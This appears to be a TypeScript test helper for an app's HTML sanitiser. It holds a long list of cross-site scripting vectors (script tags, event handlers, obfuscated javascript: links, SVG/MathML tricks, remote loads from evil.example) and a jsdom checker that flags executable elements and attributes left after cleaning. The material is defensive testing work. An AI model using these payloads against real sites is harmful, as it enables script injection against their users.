/*
 * Holds hostile HTML samples and a checker for what remains of them after cleaning. The checker
 * parses the output with jsdom instead of searching its text, so entities, letter case and broken
 * nesting are resolved before anything is judged. It walks the resulting elements and returns a
 * list of findings, where an empty list means that none of its rules was broken.
 */
import { createRequire } from 'node:module'

// Known script-injection vectors and a check of what a browser would build from an HTML text:
// shared by the tests of the app's sanitiser and of the back end's article pages.

// jsdom ships no type declarations: only its window is needed here
const { JSDOM } = createRequire(import.meta.url)('jsdom') as { JSDOM: new (html: string) => { window: Window & typeof globalThis } }

/**
 * One window serves all fragment parsing in this module. jsdom runs no page scripts unless told
 * to, so parsing a vector does not execute it.
 */
export const htmlWindow = new JSDOM('<!doctype html><html><body></body></html>').window

/** A fragment as the browser parses it. */
export function parseFragment(html: string): DocumentFragment {
  // A template parses content without a surrounding context, so a lone table row survives, and
  // what it holds is inert: images do not load and handlers do not fire. A stray `<body
  // onload=...>` tag is dropped by the parser and leaves nothing to report.
  const template = htmlWindow.document.createElement('template')
  template.innerHTML = html
  return template.content
}

/** A whole page as the browser parses it. */
export function parsePage(html: string): Document {
  // Each page gets a window of its own, with its own head and body, so pages do not affect each
  // other or `htmlWindow`.
  return new JSDOM(html).window.document
}

// Events, script and style, javascript: in many spellings,
// data: and vbscript:, SVG and MathML, parser confusion (comments, CDATA, unclosed tags, nesting).
export const VECTORS = [
  '<script>alert(1)</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<scr<script>ipt>alert(1)</scr</script>ipt>',
  '<img src=x onerror=alert(1)>',
  '<img src="x" ONERROR="alert(1)">',
  '<img/src="x"/onerror=alert(1)>',
  '<img src=x onerror\n=\nalert(1)>',
  '<img """><script>alert(1)</script>">',
  '<body onload=alert(1)>',
  '<div onmouseover="alert(1)">hover</div>',
  '<p style="x:expression(alert(1))">a</p>',
  '<p style="background:url(javascript:alert(1))">a</p>',
  '<style>@import "//evil.example/x.css";</style>',
  '<a href="javascript:alert(1)">x</a>',
  '<a href="JaVaScRiPt:alert(1)">x</a>',
  '<a href=" javascript:alert(1)">x</a>',
  '<a href="java\tscript:alert(1)">x</a>',
  '<a href="java&#x09;script:alert(1)">x</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
  '<a href="&#x6A;avascript&#x3A;alert(1)">x</a>',
  '<a href="&#0000106&#0000097vascript:alert(1)">x</a>',
  '<a href="javascript&colon;alert(1)">x</a>',
  '<a href="jav&#x0A;ascript:alert(1)">x</a>',
  '<a href="\u0001javascript:alert(1)">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<img src="data:image/svg+xml,<svg onload=alert(1)>">',
  '<a href=javascript:alert(1)>unquoted</a>',
  '<svg><script>alert(1)</script></svg>',
  '<svg onload=alert(1)>',
  '<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">x</text></a></svg>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  '<math href="javascript:alert(1)">x</math>',
  '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<object data="javascript:alert(1)"></object>',
  '<embed src="javascript:alert(1)">',
  '<form action="javascript:alert(1)"><button>go</button></form>',
  '<input onfocus=alert(1) autofocus>',
  '<details open ontoggle=alert(1)>',
  '<video><source onerror=alert(1)></video>',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<base href="javascript:alert(1)//">',
  '<link rel=stylesheet href="//evil.example/x.css">',
  '<!--<img src=x onerror=alert(1)>-->',
  '<![CDATA[<img src=x onerror=alert(1)>]]>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<textarea></textarea><img src=x onerror=alert(1)></textarea>',
  '<p title="&lt;img src=x onerror=alert(1)&gt;">t</p>',
  '<a href="#" onclick="alert(1)">x</a>',
  '<div id="cookie" name="x">clobber</div>',
  '<template><img src=x onerror=alert(1)></template>',
  '<img src=x onerror=alert(1)',
  '<a href="javascript:alert(1)"',
  '<plaintext><img src=x onerror=alert(1)>',
  '<xmp><img src=x onerror=alert(1)></xmp>',
  '<<img src=x onerror=alert(1)>',
  '<img src="https://ok.example/a.png" onload="alert(1)">',
  '<a href="java&Tab;script:alert(1)">x</a>',
  '<a href="javascript&NewLine;:alert(1)">x</a>',
  '<p style="list-style:image-set(\'//evil.example/b.png\' 1x)">x</p>',
  '<p style="list-style:-webkit-image-set(\'//evil.example/b.png\' 1x)">x</p>',
  '<p style="list-style:image-set&lpar;\'//evil.example/b.png\' 1x)">x</p>',
  '<p style="list-style:u\\72l(//evil.example/b.png)">x</p>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<a href="https://evil.example/" target="_top">x</a>',
]

/**
 * Names are in capitals because `tagName` is for HTML elements. SVG and MathML elements keep their
 * lower case, so an `a` inside an `svg` does not match 'A' and is reported.
 */
const ALLOWED = new Set(['A', 'ABBR', 'ARTICLE', 'B', 'BIG', 'BLOCKQUOTE', 'BR', 'CAPTION', 'CENTER', 'CITE', 'CODE', 'COL', 'COLGROUP', 'DD', 'DEL', 'DIV', 'DL', 'DT', 'EM', 'FIGCAPTION', 'FIGURE', 'FONT', 'FOOTER', 'H1', 'H2', 'H3', 'H4', 'H5', 'H6', 'HEADER', 'HR', 'I', 'IMG', 'INS', 'LI', 'MARK', 'OL', 'P', 'PRE', 'Q', 'S', 'SECTION', 'SMALL', 'SPAN', 'STRIKE', 'STRONG', 'SUB', 'SUP', 'TABLE', 'TBODY', 'TD', 'TFOOT', 'TH', 'THEAD', 'TR', 'U', 'UL'])

/** What a browser would build from the output: every element, attribute and link that could run. */
export function executable(html: string): string[] {
  const found: string[] = []
  // The walk does not enter the content of a nested template, but TEMPLATE is not an allowed name,
  // so the element itself is reported.
  for (const el of parseFragment(html).querySelectorAll('*')) {
    if (!ALLOWED.has(el.tagName))
      found.push(`element ${el.tagName}`)
    // Allowed elements are checked too, since an `IMG` can still carry a handler. For styles, the
    // word before each bracket decides: `color:rgb(1,2,3)` passes, `background:url(x)` is reported
    // for `url`, and the escaped `u\72l(` is reported because the letters just before its bracket
    // are `l`.
    for (const attr of el.attributes) {
      // eslint-disable-next-line no-control-regex
      const value = attr.value.replace(/[\u0000-\u0020]/g, '').toLowerCase()
      // An `id` or `name` counts because a browser exposes such elements as properties of the
      // window or document, where they can hide the page's own values.
      if (attr.name.startsWith('on') || attr.name === 'id' || attr.name === 'name' || attr.name === 'srcdoc')
        found.push(`attribute ${attr.name}`)
      // Runs on the value with control characters and spaces removed and in lower case, because
      // browsers ignore tabs and line breaks inside a scheme: `java&#x09;script:alert(1)` is
      // decoded by the parser and then reads `javascript:alert(1)`. The pattern is anchored, so
      // the same word later in a title is no finding.
      if (/^(?:javascript|vbscript|data):/.test(value))
        found.push(`link ${attr.name}=${attr.value}`)
      // a style may call colour functions only: any other loads or runs something
      if (attr.name === 'style' && [...attr.value.matchAll(/([a-z-]*)\s*\(/gi)].some(m => !/^(?:rgba?|hsla?)$/i.test(m[1])))
        found.push(`style ${attr.value}`)
      // Other targets, such as `_top`, could replace the page that shows the text.
      if (attr.name === 'target' && attr.value !== '_blank')
        found.push(`target ${attr.value}`)
    }
  }
  // One element can give several findings: `<svg onload=alert(1)>` yields `element svg` and
  // `attribute onload`.
  return found
}
